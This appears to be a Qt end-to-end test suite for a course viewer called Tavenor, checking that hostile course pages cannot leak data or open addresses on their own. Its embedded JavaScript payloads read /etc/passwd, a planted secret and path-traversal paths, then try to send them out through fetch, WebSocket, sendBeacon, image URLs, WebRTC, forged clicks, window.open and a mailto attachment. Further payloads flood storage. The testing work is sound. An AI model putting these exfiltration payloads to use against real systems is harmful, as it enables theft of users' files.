// The real program on a course built as an attacker would: its start page,
// without any action of the reader, tries to read files outside the course
// and send them to a port this test listens on, or to make the desktop open
// an address for it. Nothing may arrive and nothing is opened; the window
// stays usable and closes as usual. Only the reader's own click on a web link
// reaches the desktop's opener (a script of the test's, first on PATH), and
// only after the reader's "Abrir".
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QProcess>
#include <QRegularExpression>
#include <QScopeGuard>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QTest>
#include <QUdpSocket>

#include "program.h"
#include "xwindows.h"

using namespace xwindows;

class HostileCourseEndToEnd : public QObject {
    Q_OBJECT

    QTemporaryDir top;
    QTemporaryDir runtime;
    QTcpServer tcp;
    QUdpSocket udp;

    // Starts the real program in `course` with the fake desktop opener of
    // `bin` first on PATH, answers the missing-video box, and gives the main
    // window's id (empty when it did not come).
    QString start(Program &viewer, const QString &course, const QString &bin = QString())
    {
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert(QStringLiteral("XDG_RUNTIME_DIR"), runtime.path());
        env.insert(QStringLiteral("XDG_DATA_HOME"), top.filePath(QStringLiteral("data")));
        env.insert(QStringLiteral("XDG_CACHE_HOME"), top.filePath(QStringLiteral("cache")));
        env.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("xcb"));
        if (!bin.isEmpty())
            env.insert(QStringLiteral("PATH"), bin + QLatin1Char(':') + env.value(QStringLiteral("PATH")));
        viewer.setProcessEnvironment(env);
        viewer.setWorkingDirectory(course);
        viewer.start(QStringLiteral(TAVENOR_EXE), {});
        if (!viewer.waitForStarted())
            return {};
        // The start page runs while the missing-video box is up; answer it.
        QString window;
        (void)QTest::qWaitFor([&] {
            for (const Window &box : windows(viewer.processId(), QStringLiteral("Tavenor")))
                pressKeys(box.id, {QStringLiteral("Return")});
            const QList<Window> main = mainWindows(viewer.processId());
            window = main.isEmpty() ? QString() : main.first().id;
            return !window.isEmpty();
        }, 60000);
        return window;
    }

    // A copy of the demo course without its video, in `name`.
    QString copyCourse(const QString &name)
    {
        const QString course = top.filePath(name);
        QDir().mkpath(course);
        QProcess::execute(QStringLiteral("cp"), {QStringLiteral("-r"), QStringLiteral(TAVENOR_SOURCE_DIR "/course/."), course});
        QFile::remove(course + QStringLiteral("/Present.avi"));
        return course;
    }

private slots:
    void startPageSendsNothingOut()
    {
        QVERIFY(tcp.listen(QHostAddress::LocalHost));
        QVERIFY(udp.bind(QHostAddress::LocalHost, 0));
        QFile::setPermissions(runtime.path(), QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);

        const QString course = copyCourse(QStringLiteral("curso"));
        QFile secret(top.filePath(QStringLiteral("secreto.txt")));
        QVERIFY(secret.open(QIODevice::WriteOnly));
        secret.write("SECRETO-4711");
        secret.close();
        QFile::remove(course + QStringLiteral("/doc/fuera.txt"));
        QVERIFY(QFile::link(secret.fileName(), course + QStringLiteral("/doc/fuera.txt")));

        const QByteArray port = QByteArray::number(tcp.serverPort());
        const QByteArray udpPort = QByteArray::number(udp.localPort());
        QFile page(course + QStringLiteral("/doc/present.htm"));
        QVERIFY(page.open(QIODevice::WriteOnly | QIODevice::Truncate));
        page.write("<html><head><title>Curso</title></head><body><script>\n"
                   "function send(what) {\n"
                   "  try { var ws = new WebSocket('ws://127.0.0.1:" + port + "/'); ws.onopen = function () { ws.send(what); }; } catch (e) {}\n"
                   "  try { fetch('http://127.0.0.1:" + port + "/', {method: 'POST', body: what, mode: 'no-cors'}).catch(function(){}); } catch (e) {}\n"
                   "  try { navigator.sendBeacon('http://localhost:" + port + "/b', what); } catch (e) {}\n"
                   "  try { new Image().src = 'http://127.0.0.1:" + port + "/i?' + encodeURIComponent(what); } catch (e) {}\n"
                   "  try { var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:" + udpPort + "'}]});\n"
                   "        pc.createDataChannel(what.slice(0, 20)); pc.createOffer().then(function (o) { pc.setLocalDescription(o); }); } catch (e) {}\n"
                   "}\n"
                   "['file:///etc/passwd', 'file://" + secret.fileName().toUtf8() + "', '../../secreto.txt', '..%2f..%2fsecreto.txt',\n"
                   " 'fuera.txt', '/', 'file:///'].forEach(function (a) {\n"
                   "  var x = new XMLHttpRequest();\n"
                   "  try { x.open('GET', a); x.onload = function () { send(x.responseText); }; x.send(); } catch (e) {}\n"
                   "  try { fetch(a).then(function (r) { return r.text(); }).then(send, function(){}); } catch (e) {}\n"
                   "});\n"
                   "send('inicio');\n"
                   "</script></body></html>");
        page.close();

        Program viewer;
        const QString window = start(viewer, course);
        const auto stop = qScopeGuard([&] { viewer.end(); });
        QVERIFY(!window.isEmpty());

        QTest::qWait(4000); // the page has had its time
        QVERIFY2(!tcp.hasPendingConnections(), "the course connected to a local port");
        QVERIFY2(!udp.hasPendingDatagrams(), "the course sent UDP to a local port");

        // Still usable and closable: Alt+C is the "&Cerrar" button.
        pressKeys(window, {QStringLiteral("alt+c")});
        QVERIFY(viewer.waitForFinished(20000));
        QCOMPARE(viewer.exitCodeIgnoringLeakCheckerCrash(), 0);
    }

    // The page tries every way of leaving by itself: timers, synthetic clicks,
    // an area, window.open, a frame setting top.location, each with what it
    // read in the address. The opener records nothing until the reader clicks
    // the page's one web link and answers "Abrir".
    void onlyTheReadersClickLeaves()
    {
        if (!tcp.isListening())
            QVERIFY(tcp.listen(QHostAddress::LocalHost));
        QFile::setPermissions(runtime.path(), QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
        const QString course = copyCourse(QStringLiteral("curso-enlaces"));
        const QString bin = top.filePath(QStringLiteral("bin"));
        QVERIFY(QDir().mkpath(bin));
        QFile opener(bin + QStringLiteral("/xdg-open"));
        QVERIFY(opener.open(QIODevice::WriteOnly));
        opener.write("#!/bin/sh\nprintf '%s\\n' \"$*\" >> \"$(dirname \"$0\")/abiertos.txt\"\n");
        opener.close();
        QVERIFY(opener.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner));
        const QString log = bin + QStringLiteral("/abiertos.txt");

        const QByteArray out = "http://127.0.0.1:" + QByteArray::number(tcp.serverPort()) + "/exfil?d=";
        const QByteArray clicked = "http://127.0.0.1:" + QByteArray::number(tcp.serverPort()) + "/clic";
        const QByteArray page =
            "<html><head><title>Curso</title></head><body style='margin:0'>"
            "<a id='web' href='" + clicked + "' style='position:fixed;left:0;top:0;width:100%;height:100%;"
            "display:block;font-size:40px'>web</a>"
            "<a id='oculto' href='" + out + "a'></a>"
            "<map name='m'><area id='area' shape='rect' coords='0,0,5,5' href='" + out + "area'></map>"
            "<iframe srcdoc=\"<script>setTimeout(function(){top.location='" + out + "marco';},400)</script>\"></iframe>"
            "<script>\n"
            "var read = '';\n"
            "fetch('no-existe.htm').then(function (r) { return r.text(); }).then(function (t) { read = t; });\n"
            "function leak(how) { return '" + out + "' + how + encodeURIComponent(read.slice(0, 200)); }\n"
            "var n = 0;\n"
            "var t = setInterval(function () {\n"
            "  if (++n > 12) { clearInterval(t); return; }\n"
            "  var a = document.getElementById('oculto'); a.href = leak('click');\n"
            "  if (n % 4 == 0) a.click();\n"
            "  else if (n % 4 == 1) a.dispatchEvent(new MouseEvent('click', {bubbles: true, cancelable: true}));\n"
            "  else if (n % 4 == 2) window.open(leak('open'));\n"
            "  else location.href = leak('timer');\n"
            "  document.getElementById('area').click();\n"
            "}, 300);\n"
            "location.href = 'mailto:x@example.org?attach=/etc/passwd';\n"
            "</script></body></html>";
        // The start page and the outline's first page both.
        QFile list(course + QStringLiteral("/paginas.txt"));
        QVERIFY(list.open(QIODevice::ReadOnly));
        const QString first = QString::fromLatin1(list.readLine()).trimmed();
        list.close();
        for (const QString &name : {QStringLiteral("present.htm"), first}) {
            QFile f(course + QStringLiteral("/doc/") + name);
            QVERIFY(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
            f.write(page);
        }

        Program viewer;
        const QString window = start(viewer, course, bin);
        const auto stop = qScopeGuard([&] { viewer.end(); });
        QVERIFY(!window.isEmpty());
        QTest::qWait(5000); // the page's attempts have all been made
        QVERIFY2(!QFile::exists(log), "the page opened an address by itself");
        QVERIFY(windows(viewer.processId(), QStringLiteral("Tavenor")).isEmpty());

        // The reader points at the link on the page (the right part of the
        // window) and clicks it: a question, then the address goes out.
        const QString geometry = command(QStringLiteral("xdotool"), {QStringLiteral("getwindowgeometry"), window});
        const auto size = QRegularExpression(QStringLiteral("Geometry: (\\d+)x(\\d+)")).match(geometry);
        const int x = size.captured(1).toInt() * 3 / 4, y = size.captured(2).toInt() / 2;
        command(QStringLiteral("xdotool"), {QStringLiteral("mousemove"), QStringLiteral("--window"), window,
                                            QString::number(x - 5), QString::number(y - 5)});
        command(QStringLiteral("xdotool"), {QStringLiteral("mousemove"), QStringLiteral("--window"), window,
                                            QString::number(x), QString::number(y)});
        QTest::qWait(500);
        command(QStringLiteral("xdotool"), {QStringLiteral("click"), QStringLiteral("1")});
        QList<Window> question;
        QVERIFY(QTest::qWaitFor([&] {
            question = windows(viewer.processId(), QStringLiteral("Tavenor"));
            return !question.isEmpty();
        }, 10000));
        QVERIFY2(!QFile::exists(log), "opened before the reader answered");
        // "Cancelar" is the default; the reader moves to "Abrir" and presses it.
        pressKeys(question.first().id, {QStringLiteral("shift+Tab"), QStringLiteral("space")});
        QVERIFY(QTest::qWaitFor([&] { return QFile::exists(log); }, 10000));
        QTest::qWait(1000);
        QFile opened(log);
        QVERIFY(opened.open(QIODevice::ReadOnly));
        QCOMPARE(opened.readAll(), clicked + '\n');
        QVERIFY(!tcp.hasPendingConnections());

        pressKeys(window, {QStringLiteral("alt+c")});
        QVERIFY(viewer.waitForFinished(20000));
        QCOMPARE(viewer.exitCodeIgnoringLeakCheckerCrash(), 0);
    }

    // A course's start page fills IndexedDB without pause: the program stops
    // it past the cap and deletes what it stored while it runs; a second
    // course gets storage of its own.
    void storageIsCappedAndApart()
    {
        QFile::setPermissions(runtime.path(), QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
        const QString filler = copyCourse(QStringLiteral("curso-relleno"));
        QFile page(filler + QStringLiteral("/doc/present.htm"));
        QVERIFY(page.open(QIODevice::WriteOnly | QIODevice::Truncate));
        page.write("<html><head><title>Curso</title></head><body><script>\n"
                   "localStorage.setItem('lector', 'Ana');\n"
                   "var r = indexedDB.open('relleno', 1);\n"
                   "r.onupgradeneeded = function () { r.result.createObjectStore('s'); };\n"
                   "r.onsuccess = function () {\n"
                   "  var db = r.result, n = 0;\n"
                   "  (function put() {\n"
                   "    var tx = db.transaction('s', 'readwrite');\n"
                   "    tx.objectStore('s').put(new Uint8Array(4 * 1024 * 1024).fill(n), n);\n"
                   "    tx.oncomplete = function () { if (++n < 150) put(); };\n"
                   "  })();\n"
                   "};\n"
                   "</script></body></html>");
        page.close();
        const QString engineData = top.filePath(QStringLiteral("data/tavenor/QtWebEngine"));
        const auto stored = [&] {
            qint64 bytes = 0;
            QDirIterator it(engineData, QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
            while (it.hasNext()) {
                it.next();
                bytes += it.fileInfo().size();
            }
            return bytes;
        };
        {
            Program viewer;
            const QString window = start(viewer, filler);
            const auto stop = qScopeGuard([&] { viewer.end(); });
            QVERIFY(!window.isEmpty());
            // 600 MiB would be written in all; the cap is 50.
            QTest::qWait(15000);
            QVERIFY2(stored() < 60 * 1024 * 1024, qPrintable(QString::number(stored())));
            pressKeys(window, {QStringLiteral("alt+c")});
            QVERIFY(viewer.waitForFinished(20000));
            QCOMPARE(viewer.exitCodeIgnoringLeakCheckerCrash(), 0);
        }
        const QStringList before = QDir(engineData).entryList(QDir::Dirs | QDir::NoDotAndDotDot);
        const QString other = copyCourse(QStringLiteral("curso-otro"));
        {
            Program viewer;
            const QString window = start(viewer, other);
            const auto stop = qScopeGuard([&] { viewer.end(); });
            QVERIFY(!window.isEmpty());
            QTest::qWait(2000);
            pressKeys(window, {QStringLiteral("alt+c")});
            QVERIFY(viewer.waitForFinished(20000));
        }
        const QStringList after = QDir(engineData).entryList(QDir::Dirs | QDir::NoDotAndDotDot);
        QCOMPARE(after.size(), before.size() + 1);
    }
};

QTEST_GUILESS_MAIN(HostileCourseEndToEnd)
#include "hostile_course_e2e_test.moc"
